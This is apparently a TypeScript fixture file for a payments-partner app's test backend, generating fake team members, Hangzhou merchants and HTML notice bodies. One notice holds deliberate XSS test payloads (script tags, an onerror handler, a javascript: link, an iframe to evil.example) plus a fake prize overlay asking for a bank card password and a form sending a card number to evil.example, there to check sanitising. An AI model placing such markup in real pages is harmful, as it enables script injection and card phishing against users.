// The stand-in's teams, merchants and notice bodies: made up, generated from a few word lists
// so that every partner's lists are large enough to page through and the same on every run.

import { PORTRAIT_COUNT } from './assets.ts';
import { yuanText } from './money.ts';

/** The size of each fixture partner's team and merchant list, by phone. */
export interface TeamFixture {
  /** Direct partners; the first of the whole team. */
  direct: number;
  whole: number;
  monthNewDirect: number;
  monthNewTeam: number;
  monthTeamBuy: number;
  /** Merchants listed; the home figure "全部商户" counts the same. */
  merchants: number;
  monthNewMerchants: number;
}

export const TEAMS: Readonly<Record<string, TeamFixture>> = {
  // Two pages of direct partners, three of the whole team.
  '13800138000': { direct: 27, whole: 53, monthNewDirect: 4, monthNewTeam: 9, monthTeamBuy: 120, merchants: 128, monthNewMerchants: 11 },
  // No team at all.
  '13900139000': { direct: 0, whole: 0, monthNewDirect: 0, monthNewTeam: 0, monthTeamBuy: 0, merchants: 6, monthNewMerchants: 1 },
  // 100 pages of 20 in the whole team.
  '13700137000': { direct: 20, whole: 2000, monthNewDirect: 2, monthNewTeam: 86, monthTeamBuy: 3400, merchants: 0, monthNewMerchants: 0 },
};

const NO_TEAM: TeamFixture = {
  direct: 0, whole: 0, monthNewDirect: 0, monthNewTeam: 0, monthTeamBuy: 0, merchants: 0, monthNewMerchants: 0,
};

export function teamOf(phone: string): TeamFixture {
  return Object.hasOwn(TEAMS, phone) ? TEAMS[phone] : NO_TEAM;
}

export const PARTNER_LABELS = {
  first_label: '直属伙伴(人)',
  total_team_label: '团队总人数(人)',
  team_total_label: '团队商户(户)',
  month_new_first_label: '本月新增直属',
  month_new_team_label: '本月新增团队',
  team_month_buy_label: '本月团队采购(台)',
} as const;

const SURNAMES = '王李张刘陈杨黄赵吴周徐孙马朱胡郭何高林罗郑梁谢宋唐许韩冯邓曹彭曾田董袁潘蒋蔡余杜叶程苏魏吕丁任沈姚卢姜崔钟谭陆汪范金石廖贾夏韦方白邹孟熊秦邱江尹薛段雷侯龙史陶黎贺顾毛郝龚邵万钱严武戴莫孔汤';
const GIVEN_FIRST = '子梓浩宇欣思雨佳俊志海晓文建明婷雪鹏瑞嘉';
const GIVEN_SECOND = '轩涵然琪豪彤辰杰宁华峰颖博悦航琳楠阳凯怡';

/** A number from 0 to 1 that depends only on its seed. */
function unit(seed: string): number {
  let hash = 2166136261;
  for (const ch of seed) hash = Math.imul(hash ^ ch.charCodeAt(0), 16777619);
  hash = Math.imul(hash ^ (hash >>> 15), 0x2c1b3c6d);
  hash = Math.imul(hash ^ (hash >>> 12), 0x297a2d39);
  return ((hash ^ (hash >>> 15)) >>> 0) / 0xffffffff;
}

function whole(seed: string, max: number): number {
  return Math.floor(unit(seed) * (max + 1));
}

/** An amount up to `maxYuan`, as the gateway writes it. */
function yuan(seed: string, maxYuan: number): string {
  return yuanText(whole(seed, maxYuan * 100));
}

export interface TeamMember {
  /** The portrait the member set, or null for one who never set an avatar. */
  portrait: number | null;
  realname: string;
  total_trans_amount: string;
  month_trade: string;
  device_num: number;
  unactivated_num: number;
  day_team_num: number;
  nowweek_team_num: number;
  preday_team_num: number;
}

/** Member i of a partner's whole team; the direct team is its first members. */
export function teamMember(phone: string, i: number): TeamMember {
  const seed = `${phone}|${i}`;
  const name =
    SURNAMES[i % SURNAMES.length] +
    GIVEN_FIRST[Math.floor(i / SURNAMES.length + whole(`${seed}|g1`, 19)) % GIVEN_FIRST.length] +
    (whole(`${seed}|len`, 3) === 0 ? '' : GIVEN_SECOND[whole(`${seed}|g2`, 19)]);
  const devices = whole(`${seed}|dev`, 60);
  const day = whole(`${seed}|day`, 3);
  const week = day + whole(`${seed}|week`, 6);
  return {
    portrait: i === 2 ? null : whole(`${seed}|avatar`, PORTRAIT_COUNT - 1),
    realname: name,
    total_trans_amount: yuan(`${seed}|total`, 900_000),
    month_trade: yuan(`${seed}|month`, 60_000),
    device_num: devices,
    unactivated_num: whole(`${seed}|idle`, devices),
    day_team_num: day,
    nowweek_team_num: week,
    preday_team_num: week + whole(`${seed}|m`, 20),
  };
}

const DISTRICTS = ['西湖区', '拱墅区', '滨江区', '余杭区', '萧山区', '上城区', '临平区', '钱塘区'];
const SHOP_WORDS = ['晓风', '明远', '佳禾', '百汇', '鑫源', '嘉禾', '惠民', '乐购', '福满', '同心'];
const SHOP_KINDS = ['便利店', '水果铺', '面馆', '五金店', '美发店', '烘焙坊', '药房', '生鲜超市', '茶饮店'];
// Stars by activation; the text "1" matches no star rule and shows all three.
const ACTIVATIONS: readonly (number | string)[] = [3, 1, 2, 0, 7, '1', 2, 3];

export interface Merchant {
  id: number;
  merchant_name: string;
  number: string;
  activate_number: number | string;
  total_money: string;
  activate_time: string;
}

function pad(n: number): string {
  return String(n).padStart(2, '0');
}

/** Merchant i of a partner. */
export function merchant(phone: string, i: number): Merchant {
  const seed = `${phone}|shop|${i}`;
  const activation = ACTIVATIONS[i % ACTIVATIONS.length];
  const day = 1 + whole(`${seed}|d`, 27);
  return {
    id: 5001 + i,
    merchant_name:
      '杭州' + DISTRICTS[i % DISTRICTS.length] + SHOP_WORDS[(i * 3) % SHOP_WORDS.length] + SHOP_KINDS[(i * 7) % SHOP_KINDS.length],
    number: `LZP3${String(20240000 + i * 37 + whole(`${seed}|n`, 30)).padStart(8, '0')}`,
    activate_number: activation,
    total_money: activation === 0 ? '0.00' : yuan(`${seed}|m`, 300_000),
    activate_time:
      activation === 0 ? '' : `2025-${pad(1 + (i % 12))}-${pad(day)} ${pad(8 + whole(`${seed}|h`, 12))}:${pad(whole(`${seed}|mi`, 59))}:00`,
  };
}

/**
 * Notice bodies as the operator's editor writes them. One carries markup that must never run,
 * load or cover the app; one is empty. A notice without an entry gets a short standard body.
 */
export const NOTICE_BODIES: Readonly<Record<number, string>> = {
  1001:
    '<p>尊敬的合伙人：</p><p>根据清算机构安排，<strong>节假日期间</strong>交易资金将顺延至节后第一个工作日结算，' +
    '分润与激活奖励同步顺延入账。</p><ul><li>节前最后结算日：节假日前一日</li><li>节后首个结算日：节后第一个工作日</li></ul>' +
    '<p style="color:#999999;text-align:right">岚舟通运营中心</p>',
  1002:
    '<p>岚舟通 2.3 版本已发布，主要更新如下：</p>' +
    '<ol><li>新增机具调拨记录查询；</li><li>优化提现到账通知；</li><li>修复部分机型显示异常。</li></ol>' +
    "<script>window.__noticeRan='script'</script>" +
    "<img src=\"x\" onerror=\"window.__noticeRan='onerror'\">" +
    "<p><a href=\"javascript:window.__noticeRan='link'\">点击领取升级礼包</a></p>" +
    '<iframe src="https://evil.example/"></iframe>' +
    '<div style="position:fixed;left:0;top:0;right:0;bottom:0;z-index:99999;background:#e82405;color:#fff">恭喜中奖，请输入银行卡密码</div>' +
    "<svg><script>window.__noticeRan='svg'</script></svg>" +
    '<form action="https://evil.example/"><input name="card" placeholder="银行卡号"></form>' +
    '<p>请在应用商店更新至最新版本。</p>',
  1003:
    '<p>新款电签机 <b>岚舟电签 P3</b> 现已上架，支持刷卡、挥卡与扫码收款，单台采购价 89 元。</p>' +
    '<table><tr><td>屏幕</td><td>2.4 英寸彩屏</td></tr><tr><td>续航</td><td>待机 15 天</td></tr></table>',
  1013: '',
};

export function noticeBody(id: number, title: string): string {
  if (Object.hasOwn(NOTICE_BODIES, id)) return NOTICE_BODIES[id];
  return `<p>${title}。</p><p>详情请咨询您的上级合伙人或在线客服。</p>`;
}
